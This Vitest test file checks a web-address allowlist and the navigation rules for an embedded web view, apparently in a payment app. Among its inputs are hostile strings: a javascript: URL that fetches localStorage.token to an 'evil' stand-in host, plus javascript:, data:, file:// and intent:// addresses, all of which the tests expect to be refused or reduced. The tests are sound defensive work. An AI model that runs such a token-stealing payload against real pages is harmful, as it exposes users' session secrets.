// @vitest-environment node
import { describe, expect, it } from 'vitest';
import { allowedWebAddress, followsInView, reportedAddress, webAddressRule } from './web_address';
import { HOSTILE_ADDRESSES } from '../../test_support/web_addresses';

const RULE = webAddressRule(
  ['allowed.example', 'https://cashier.example/cb', 'Upper.Example'],
  'http://127.0.0.1:8787/',
);

describe('the web address rule', () => {
  it.each(HOSTILE_ADDRESSES)('refuses %s', (_case, address) => {
    expect(allowedWebAddress(address, RULE)).toBeNull();
  });

  it.each([
    ['an allowed host', 'https://allowed.example/mt?a=1#x', 'https://allowed.example/mt?a=1#x'],
    ['in other letter cases', 'HTTPS://ALLOWED.example/p', 'https://allowed.example/p'],
    ['with spaces around it', '  https://allowed.example/p  ', 'https://allowed.example/p'],
    ['its default port', 'https://allowed.example:443/', 'https://allowed.example/'],
    [
      'the host of a whole address in the list',
      'https://cashier.example/x',
      'https://cashier.example/x',
    ],
    ['an upper-case entry', 'https://upper.example/', 'https://upper.example/'],
    ['the development origin', 'http://127.0.0.1:8787/cashier/', 'http://127.0.0.1:8787/cashier/'],
  ])('allows %s, as it will load', (_case, address, loaded) => {
    expect(allowedWebAddress(address, RULE)).toBe(loaded);
  });

  it('takes no loopback or plain-http host into its list, and a development origin only on the loopback', () => {
    const rule = webAddressRule(
      ['http://web.example/', 'https://localhost/web/', 'https://127.0.0.1/', '', null, ' '],
      'https://localhost',
    );
    expect(rule).toEqual({ hosts: [], devOrigin: null });
    expect(webAddressRule([], 'capacitor://localhost').devOrigin).toBeNull();
    expect(webAddressRule([], 'http://localhost:5173').devOrigin).toBe('http://localhost:5173');
  });

  it('lets a page in the view go on to web pages, never to script, data, files or another app', () => {
    expect(
      [
        'https://evil.example/',
        'http://shop.example/',
        'about:blank',
        'javascript:alert(1)',
        'JAVASCRIPT:alert(1)',
        'data:text/html,x',
        'file:///sdcard/a',
        'intent://x#Intent;end',
        'weixin://wap/pay?x',
        'alipays://platformapi',
        'tel:10086',
        'not an address',
      ].map(followsInView),
    ).toEqual([true, true, true, false, false, false, false, false, false, false, false, false]);
  });

  it.each([
    ['https://u:secret@allowed.example/a/b?token=t#frag', 'https://allowed.example/a/b'],
    ['javascript:fetch("//evil/?"+localStorage.token)', 'javascript:'],
    ['data:text/html,secret', 'data:'],
    ['intent://scan/#Intent;end', 'intent://scan/'],
    ['//host/x?token=t', '(不是地址)'],
  ])('reports %s as %s', (address, reported) => {
    expect(reportedAddress(address)).toBe(reported);
  });
});
